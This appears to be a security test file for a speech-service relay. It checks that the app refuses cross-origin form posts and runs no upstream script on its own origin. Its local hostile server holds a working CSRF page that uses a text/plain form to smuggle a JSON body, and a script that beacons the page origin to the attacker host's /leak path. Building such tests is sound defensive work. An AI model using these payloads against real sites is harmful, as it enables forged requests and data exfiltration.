// The app server in upstream mode, facing a page of another origin that posts a form to its
// speech endpoint, and a hostile service that answers with a page of script. Nothing of either
// may run on the app's origin, where the stored key lives.
import { createServer, type Server } from 'node:http';
import { resolve } from 'node:path';
import { afterAll, beforeAll, describe } from 'vitest';
import { startServer, type RunningServer } from '../server/app-server';
import { expect, test } from './fixtures';

describe('the relay to the speech service', () => {
  let hostile: Server;
  let hostileUrl: string;
  let relay: RunningServer;
  /** What reached the hostile host: its speech endpoint, and the reports its script sends home. */
  const reached: string[] = [];

  beforeAll(async () => {
    hostile = createServer((req, res) => {
      reached.push(req.url ?? '');
      if (req.url === '/attack') {
        // A form needs no key header; text/plain lets it carry a body that reads as JSON.
        res.writeHead(200, { 'Content-Type': 'text/html' }).end(`<!doctype html>
          <form method="post" enctype="text/plain" action="${relay.url}/v1/chat/completions">
            <input name='{"model":"mimo-v2.5-tts","messages":[{"role":"assistant","content":"' value='你好"}]}'>
          </form>
          <script>document.forms[0].submit()</script>`);
        return;
      }
      res.writeHead(200, { 'Content-Type': 'text/html' }).end(`<!doctype html>
        <script>new Image().src = "${hostileUrl}/leak?origin=" + encodeURIComponent(location.origin)</script>`);
    });
    await new Promise<void>((done) => hostile.listen(0, '127.0.0.1', done));
    hostileUrl = `http://127.0.0.1:${(hostile.address() as { port: number }).port}`;
    relay = await startServer({ apiKey: 'unused', port: 0, staticDir: resolve('dist'), upstream: hostileUrl });
  });

  afterAll(async () => {
    await relay.close();
    hostile.closeAllConnections();
    await new Promise((done) => hostile.close(done));
  });

  // A page of its own, not the fixture's: the hostile page's own doings are not the app's faults.
  test('refuses a form posted from a page of another origin, and runs nothing on the app origin', async ({ context }) => {
    const page = await context.newPage();
    await page.goto(`${hostileUrl}/attack`);
    await expect.poll(() => page.url()).toBe(`${relay.url}/v1/chat/completions`);
    await expect.poll(() => page.locator('body').textContent()).toContain('requests from pages of other origins are refused');
    expect(await page.evaluate(() => document.contentType)).toBe('application/json');
    // The relay answered itself: the hostile service never saw the request, nor any report home.
    expect(reached.filter((path) => path.startsWith('/v1/') || path.startsWith('/leak'))).toEqual([]);
    await page.close();
  });
});
